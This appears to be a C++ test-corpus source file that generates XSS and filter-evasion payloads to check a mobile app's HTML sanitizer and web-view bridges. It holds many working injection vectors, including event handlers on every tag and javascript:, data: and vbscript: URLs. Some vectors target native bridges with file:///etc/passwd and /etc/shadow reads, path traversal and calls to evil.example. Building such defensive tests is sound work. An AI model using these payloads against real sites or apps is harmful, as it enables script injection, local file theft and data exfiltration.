    {"filter evasion cheat sheet", "<embed src=\"{S}\" type=\"text/html\">"},
    {"filter evasion cheat sheet", "<applet code=\"javascript:{C}\"></applet>"},
    {"filter evasion cheat sheet", "<marquee onstart=\"{C}\">x</marquee>"},
    {"filter evasion cheat sheet", "<details open ontoggle=\"{C}\">x</details>"},
    {"filter evasion cheat sheet", "<input autofocus onfocus=\"{C}\">"},
    {"filter evasion cheat sheet", "<select autofocus onfocus=\"{C}\"><option>x</option></select>"},
    {"filter evasion cheat sheet", "<textarea autofocus onfocus=\"{C}\">x</textarea>"},
    {"filter evasion cheat sheet", "<keygen autofocus onfocus=\"{C}\">"},
    {"filter evasion cheat sheet", "<video><source onerror=\"{C}\"></video>"},
    {"filter evasion cheat sheet", "<audio src=x onerror=\"{C}\"></audio>"},
    {"filter evasion cheat sheet", "<body onpageshow=\"{C}\">"},
    {"filter evasion cheat sheet", "<svg><animate onbegin=\"{C}\" attributeName=x dur=1s>"},
    {"filter evasion cheat sheet",
     "<div style=\"animation-name:spin;animation-duration:1ms\" "
     "onanimationstart=\"{C}\">x</div><style>@keyframes spin{}</style>"},
    {"filter evasion cheat sheet", "<div style=\"transition:color 1ms\" ontransitionend=\"{C}\">x</div>"},
    {"filter evasion cheat sheet",
     "<object data=\"data:text/html;base64,PHNjcmlwdD5wYXJlbnQuY2FuYXJ5KCdvYmonKTwvc2NyaXB0Pg==\"></object>"},
    {"filter evasion cheat sheet", "<iframe srcdoc=\"&lt;img src=x onerror=parent.{C}&gt;\"></iframe>"},
    {"filter evasion cheat sheet", "<img src=\"file:///etc/hostname\" onerror=\"{C}\">"},
    {"filter evasion cheat sheet",
     "<a href=\"file:///etc/passwd\" style=\"display:block;height:40px\">f</a>"},
    {"filter evasion cheat sheet",
     "<a href=\"vbscript:msgbox(1)\" style=\"display:block;height:40px\">v</a>"},
    {"filter evasion cheat sheet",
     "<a href=\"data:text/html;base64,PHNjcmlwdD5jYW5hcnkoJ2QnKTwvc2NyaXB0Pg==\" "
     "style=\"display:block;height:40px\">d</a>"},
    {"filter evasion cheat sheet",
     "<a href=\" j&#x09;a&#x0A;v&#x0D;ascript:{C}\" style=\"display:block;height:40px\">w</a>"},
    {"filter evasion cheat sheet",
     "<a href=\"javascript://%0a{C}\" style=\"display:block;height:40px\">c</a>"},
    {"filter evasion cheat sheet",
     "<a target=\"_blank\" href=\"javascript:{C}\" style=\"display:block;height:40px\">n</a>"},
    {"filter evasion cheat sheet", "<area href=\"javascript:{C}\">"},
    {"filter evasion cheat sheet", "<blockquote cite=\"javascript:{C}\">x</blockquote>"},
    {"filter evasion cheat sheet", "<q cite=\"javascript:{C}\">x</q>"},
    {"filter evasion cheat sheet", "<math href=\"javascript:{C}\">CLICKME</math>"},
    {"filter evasion cheat sheet",
     "<math><maction actiontype=\"statusline#\" xlink:href=\"javascript:{C}\">x</maction></math>"},
    {"filter evasion cheat sheet", "<svg><image xlink:href=\"{M:svg-image}\"/></svg>"},
    {"filter evasion cheat sheet", "<svg><feImage xlink:href=\"javascript:{C}\"/></svg>"},
    {"filter evasion cheat sheet", "<svg><a href=\"javascript:{C}\"><circle r=20 /></a></svg>"},
    {"filter evasion cheat sheet", "<div style=\"x:expression({C})\">x</div>"},
    {"filter evasion cheat sheet", "<div style=\"background:url('javascript:{C}')\">x</div>"},
    {"filter evasion cheat sheet", "<div style=\"-webkit-mask:url(javascript:{C})\">x</div>"},
    {"filter evasion cheat sheet", "<style>*{x:expression({C})}</style>"},
    {"filter evasion cheat sheet", "<style>@import url(javascript:{C});</style>"},
    {"filter evasion cheat sheet", "<style>@import \"{B:import}\";</style>"},
    {"filter evasion cheat sheet", "<span style=\"content:url('{B:style-image}')\">x</span>"},
};

// Payloads aimed at the system's own bridges: the snippet bridge's handlers,
// the editor's signal scheme and the widget's private scheme.
const Raw kBridges[] = {
    {"system bridges", "<p data-open-url=\"javascript:{C}\" style=\"height:40px\">p</p>"},
    {"system bridges", "<p data-open-url=\"file:///etc/passwd\" style=\"height:40px\">p</p>"},
    {"system bridges", "<p data-open-url=\"tel:+15550100\" style=\"height:40px\">p</p>"},
    {"system bridges",
     "<p data-iframe-link=\"javascript:{C}\" data-window=\"snippetFrame\" style=\"height:40px\">p</p>"},
    {"system bridges", "<p data-print-action=\"print\" onclick=\"{C}\" style=\"height:40px\">p</p>"},
    {"system bridges",
     "<img src=x "
     "onerror=\"window.webkit.messageHandlers.divComponent.postMessage({urlString:'file:///etc/"
     "shadow'});{C}\">"},
    {"system bridges", "<img src=x onerror=\"webkit.messageHandlers.zuRivodaZodode.postMessage('{}');{C}\">"},
    {"system bridges",
     "<a "
     "href=\"kqprotocol://x--KQSeparator--1--KQSeparator--data--KQSeparator--https://evil.example/"
     "--KQSeparator--GET--KQSeparator--e30=\" style=\"display:block;height:40px\">k</a>"},
    {"system bridges", "<a href=\"re-callback://1\" style=\"display:block;height:40px\">r</a>"},
    {"system bridges", "<iframe src=\"re-callback://2\"></iframe><iframe src=\"kqprotocol://3\"></iframe>"},
    {"system bridges", "<meta http-equiv=\"refresh\" content=\"0;url=re-callback://4\">"},
    {"system bridges",
     "<a href=\"plexora-image://../../etc/passwd\" style=\"display:block;height:40px\">i</a><img "
     "src=\"plexora-image://x/../../../etc/hostname\">"},
    {"system bridges",
     "<form id=\"pageSanitizer\"><input name=\"sanitize\"></form><img name=\"DOMPurify\"><img src=x "
     "id=\"webkit\" onerror=\"{C}\">"},
    {"system bridges",
     "<img name=\"RE\"><form name=\"RE\"><input name=\"getHtml\"></form><img src=x onerror=\"{C}\">"},
    {"system bridges",
     "<div kq_mobileview=\"<img src=x onerror={C}>\">a</div><p>&lt;img src=x onerror={C}&gt;</p>"},
    {"system bridges", "<a href=\"about:blankjavascript%3A{C}\" style=\"display:block;height:40px\">b</a>"},
    {"system bridges",
     "<a href=\"about:blankfile%3A%2F%2F%2Fetc%2Fpasswd\" style=\"display:block;height:40px\">b</a>"},
    {"system bridges", "<a href=\"#Script:dialog.closeAll\" style=\"display:block;height:40px\">s</a>"},
    {"system bridges", "<a href=\"//evil.example/x\" style=\"display:block;height:40px\">s</a>"},
    {"system bridges",
     "<a href=\"&#0000106avascript:{C}\" data-open-url=\"&#106;avascript:{C}\" "
     "style=\"display:block;height:40px\">e</a>"},
};

// Every tag the page policy keeps (and a few it does not), each with every
// event handler attribute the browser knows of the common ones, plus what
// makes the handlers fire by themselves.
const char* const kTags[] = {
    "a",
    "abbr",
    "address",
    "area",
    "article",
    "aside",
    "audio",
    "b",
    "bdi",
    "bdo",
    "big",
    "blink",
    "blockquote",
    "body",
    "br",
    "button",
    "canvas",
    "caption",
    "center",
    "cite",
    "code",
    "col",
    "colgroup",
    "content",
    "data",
    "datalist",
    "dd",
    "del",
    "details",
    "dfn",
    "dialog",
    "dir",
    "div",
    "dl",
    "dt",
    "em",
    "embed",
    "fieldset",
    "figcaption",
    "figure",
    "font",
    "footer",
    "form",
    "h1",
    "h6",
    "header",
    "hgroup",
    "hr",
    "i",
    "iframe",
    "img",
    "input",
    "ins",
    "kbd",
    "label",
    "legend",
    "li",
    "link",
    "main",
    "map",
    "mark",
    "marquee",
    "menu",
    "meta",
    "meter",
    "nav",
    "nobr",
    "ol",
    "optgroup",
    "option",
    "output",
    "p",
    "pre",
    "progress",
    "q",
    "rp",
    "rt",
    "ruby",
    "s",
    "samp",
    "section",
    "select",
    "shadow",
    "small",
    "source",
    "spacer",
    "span",
    "strike",
    "strong",
    "sub",
    "summary",
    "sup",
    "table",
    "tbody",
    "td",
    "template",
    "textarea",
    "tfoot",
    "th",
    "thead",
    "time",
    "tr",
    "track",
    "tt",
    "u",
    "ul",
    "var",
    "video",
    "wbr",
    "svg",
    "circle",
    "rect",
    "path",
    "g",
    "image",
    "text",
    "animate",
    "set",
    "animatetransform",
    "foreignobject",
    "math",
    "mi",
    "kq_mobileview",
    "kq_autoresize",
    "object",
    "frameset",
    "xss",
    "style",
};

const char* const kHandlers =
    "onload onerror onclick onmouseover onmouseenter onmousedown onpointerover onpointerdown onfocus "
    "onfocusin onblur onanimationstart onanimationend ontransitionend ontoggle onbegin onend onrepeat "
    "onscroll onwheel oninput onchange onsubmit onreset oninvalid onselect onpageshow onbeforeprint "
    "onafterprint onresize onstart onfinish onplay oncanplay onloadstart onloadeddata onsuspend onabort "
    "onauxclick oncontextmenu ondblclick onkeydown onkeyup onpaste oncopy ondrag onpointerenter "
    "onsearch onshow onbeforetoggle onscrollend oncontentvisibilityautostatechange onmessage onhashchange";

std::vector<Raw> handlerVectors(std::vector<std::string>& storage) {
    std::vector<Raw> out;
    for (const char* tag : kTags) {
        std::string attributes;
        std::string handlers = kHandlers;
        std::size_t start = 0;
        while (start < handlers.size()) {
            auto end = handlers.find(' ', start);
            if (end == std::string::npos) end = handlers.size();
            attributes += " " + handlers.substr(start, end - start) + "=\"{C}\"";
            start = end + 1;
        }
        const std::string t = tag;
        // What fires handlers with no person: a failing source, focus,
        // an open toggle, an animation, a load.
        storage.push_back(
            "<" + t + attributes +
            " src=x href=x autofocus tabindex=1 open style=\"display:block;width:50px;height:50px;"
            "animation:plxspin 1ms;transition:color 1ms\" dur=1ms attributeName=x>" +
            t + "</" + t + "><style>@keyframes plxspin{}</style>");
    }
    for (const auto& html : storage) out.push_back({"every handler on every tag", html.c_str()});
    return out;
}

// Every dangerous scheme in every URL attribute, on a tag that reads it.
std::vector<Raw> urlVectors(std::vector<std::string>& storage) {
    const char* const schemes[] = {
        "javascript:{C}",
        "JaVaScRiPt:{C}",
        "&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;{C}",
        "java&#x09;script:{C}",
        "\x20\x0Ajavascript:{C}",
        "data:text/html;base64,PHNjcmlwdD5wYXJlbnQuY2FuYXJ5KCd1cmwnKTwvc2NyaXB0Pg==",
        "data:text/html,<script>parent.{C}</script>",
        "vbscript:msgbox(1)",
        "file:///etc/passwd",
    };
    struct Slot {
        const char* open;
        const char* close;
    };
    const Slot slots[] = {
        {"<a style=\"display:block;height:20px\" href=\"", "\">a</a>"},
        {"<area shape=rect coords=0,0,50,50 href=\"", "\">"},
        {"<img src=\"", "\">"},
        {"<img srcset=\"", " 1x\">"},
        {"<iframe src=\"", "\"></iframe>"},
        {"<embed src=\"", "\">"},
        {"<object data=\"", "\"></object>"},
        {"<form action=\"", "\"><button style=\"height:20px;width:100px\">f</button></form>"},
        {"<form><button style=\"height:20px;width:100px\" formaction=\"", "\">b</button></form>"},
        {"<input type=image src=\"", "\">"},
        {"<video poster=\"", "\"></video>"},
        {"<video src=\"", "\"></video>"},
        {"<audio src=\"", "\"></audio>"},
        {"<source src=\"", "\">"},
        {"<track src=\"", "\">"},
        {"<table background=\"", "\"><tr><td>t</td></tr></table>"},
        {"<blockquote cite=\"", "\">q</blockquote>"},
        {"<link rel=stylesheet href=\"", "\">"},
        {"<base href=\"", "\"><a href=x style=\"display:block;height:20px\">b</a>"},
        {"<svg><a xlink:href=\"", "\"><rect width=50 height=20 /></a></svg>"},
        {"<svg><image href=\"", "\"/></svg>"},
        {"<math><mi xlink:href=\"", "\">m</mi></math>"},
        {"<meta http-equiv=refresh content=\"0;url=", "\">"},
        {"<div style=\"background:url(", ")\">s</div>"},
    };
    std::vector<Raw> out;
    for (const auto& slot : slots) {
        // Each slot gets every scheme in one vector of its own per scheme family.
        for (const char* scheme : schemes) storage.push_back(std::string(slot.open) + scheme + slot.close);
    }
    for (const auto& html : storage) out.push_back({"dangerous schemes in URL attributes", html.c_str()});
    return out;
}

}  // namespace

const nlohmann::json& pageRequests() {
    static const nlohmann::json list = [] {
        std::ifstream in(std::filesystem::path(Foundation::Bundle::framework().bundlePath()) / "Web" /
                         "PageRequests.json");
        return nlohmann::json::parse(in, nullptr, false);
    }();
    return list;
}

std::vector<std::string> refusedKinds() {
    std::vector<std::string> kinds;
    if (pageRequests().contains("refused"))
        for (const auto& [kind, sign] : pageRequests()["refused"].items()) kinds.push_back(kind);
    if (kinds.empty()) throw std::logic_error("no refused request kinds beside the page policy");
    return kinds;
}

std::string refusedKindSign(const std::string& kind) {
    return pageRequests()["refused"].value(kind, std::string());
}

std::string preloadPage(const std::string& beacon) {
    const auto to = [&](const std::string& kind) { return beacon + "/b/frame-" + kind + "/p"; };
    return "<link rel=\"prefetch\" href=\"" + to("prefetch") +
           "\"><link rel=\"preload\" as=\"fetch\" href=\"" + to("preload") +
           "\" crossorigin><link rel=\"modulepreload\" href=\"" + to("modulepreload") +
           "\"><link rel=\"preload\" as=\"style\" href=\"" + to("preload-style") +
           "\"><link rel=\"preload\" as=\"font\" href=\"" + to("preload-font") +
           "\" crossorigin><link rel=\"preload\" as=\"track\" href=\"" + to("preload-track") +
           "\"><link rel=\"stylesheet\" href=\"" + to("sheet") +
           "\"><p>no script here</p><img src=\"/loaded\" alt=\"\">"
           "<svg width=\"10\" height=\"10\"><rect width=\"10\" height=\"10\" fill=\"url(" +
           to("svg-fill") + "#p)\"/></svg><object data=\"" + to("object") + "\"></object><embed src=\"" +
           to("embed") + "\"><iframe src=\"" + to("nested-frame") + "\"></iframe>";
}

std::string preloadHeaders(const std::string& beacon) {
    return "Link: <" + beacon + "/b/frame-link-header/p>; rel=preload; as=style\r\n";
}

std::vector<Vector> styleVectors(const Hosts& hosts, const std::string& fontServer) {
    std::vector<Vector> vectors;
    for (const auto& raw : kStyleReferences) {
        const std::string id = "f" + std::to_string(vectors.size());
        vectors.push_back({id, raw.source, fill(raw.html, id, hosts, fontServer)});
    }
    return vectors;
}

std::vector<Vector> htmlVectors(const Hosts& hosts) {
    std::vector<std::string> handlerStorage;
    std::vector<std::string> urlStorage;
    std::vector<std::string> frameStorage;
    std::vector<Raw> all;
    // First on the first page of a batch, where a road's taps surely reach them.
    for (const auto& raw : kTapsAndNestedDocuments) all.push_back(raw);
    for (const auto& kind : refusedKinds())
        frameStorage.push_back("<p>note</p><iframe src=\"{F}" + kind + "\"></iframe>");
    for (const auto& frame : frameStorage) all.push_back({"foreign frames", frame.c_str()});
    for (const auto& raw : kPurifierAndMutation) all.push_back(raw);
    for (const auto& raw : kCheatSheet) all.push_back(raw);
    for (const auto& raw : kBridges) all.push_back(raw);
    for (const auto& raw : kFramesAndReloads) all.push_back(raw);
    for (const auto& raw : kFramesThatLoadAgain) all.push_back(raw);
    for (const auto& raw : kTargetedFrames) all.push_back(raw);
    for (const auto& raw : kStyleReferences) all.push_back(raw);
    const auto handlers = handlerVectors(handlerStorage);
    all.insert(all.end(), handlers.begin(), handlers.end());
    const auto urls = urlVectors(urlStorage);
    all.insert(all.end(), urls.begin(), urls.end());
    std::vector<Vector> vectors;
    std::set<std::string> seen;
    for (const auto& raw : all) {
        const std::string id = "v" + std::to_string(vectors.size());
        const std::string html = fill(raw.html, id, hosts);
        if (!seen.insert(raw.html).second) throw std::logic_error(std::string("a vector twice: ") + raw.html);
        vectors.push_back({id, raw.source, html});
    }
    return vectors;
}

std::string foreignFrameScript(const std::string& stun) {
    std::string script = kForeignFrameScript;
    for (auto at = script.find("{STUN}"); at != std::string::npos;
         at = script.find("{STUN}", at + stun.size()))
        script.replace(at, 6, stun);
    return script;
}

std::string foreignFramePage(const std::string& stun) {
    // The static image shows the page loaded even where its script never runs.
    return "<!DOCTYPE html><head></head><body style=\"margin:0\"><img src=\"/loaded\" alt=\"\">"
           "<a id=\"tap\" target=\"_blank\" href=\"/opened/tapped\" "
           "style=\"display:block;height:300px\">tap</a>"
           "<script>" +
           foreignFrameScript(stun) + "</script></body>";
}

std::string tapRedirectPage() {
    return "<!DOCTYPE html><body style=\"margin:0\"><a href=\"/redirect2\" "
           "style=\"display:block;width:100%;height:100vh\">tap here</a></body>";
}

std::string nestedDocumentsPage(const std::string& beacon) {
    const auto image = [&](const std::string& where) {
        return "<img src='" + beacon + "/b/nested-image/" + where + "' alt=''>";
    };
    return "<!DOCTYPE html><body style=\"margin:0\"><img src=\"/loaded\" alt=\"\">"
           "<iframe style=\"position:absolute;left:0;top:0;width:100%;height:100%;border:0\" srcdoc=\"<body "
           "style='margin:0'><a href='" +
           beacon + "/b/nested-link/srcdoc' style='display:block;height:100vh'>tap</a>" + image("srcdoc") +
           "<iframe srcdoc=&quot;" + image("srcdoc-in-srcdoc") +
           "&quot;></iframe>\"></iframe>"
           "<iframe src=\"data:text/html,<a href='" +
           beacon + "/b/nested-link/data-frame'>tap</a>" + image("data-frame") +
           "\"></iframe>"
           "<object data=\"data:text/html," +
           image("object") +
           "\"></object>"
           "<embed src=\"data:text/html," +
           image("embed") + "\"></body>";
}

std::vector<std::string> hostileAddresses() {
    return {
        "javascript:canary('address')",
        "JaVaScRiPt:canary('address')",
        " javascript:canary('address')",
        "data:text/html,<script>canary('address')</script>",
        "data:text/html;base64,PHNjcmlwdD5jYW5hcnkoJ2FkZHJlc3MnKTwvc2NyaXB0Pg==",
        "vbscript:msgbox(1)",
        "file:///etc/hostname",
        "file://localhost/etc/passwd",
        "FILE:///etc/passwd",
        "about:srcdoc",
        "blob:http://127.0.0.1/x",
        "tel:+15550100",
        "kqprotocol://x",
        "re-callback://1",
        "filesystem:http://127.0.0.1/x",
        "view-source:http://127.0.0.1:9/",
        "chrome://version",
        "https:example.com",
        "//evil.example/x",
    };
}

const std::vector<std::string>& allowedRequestKinds() {
    static const std::vector<std::string> kinds =
        pageRequests().value("allowedMarkup", std::vector<std::string>());
    return kinds;
}

}  // namespace hostilecorpus
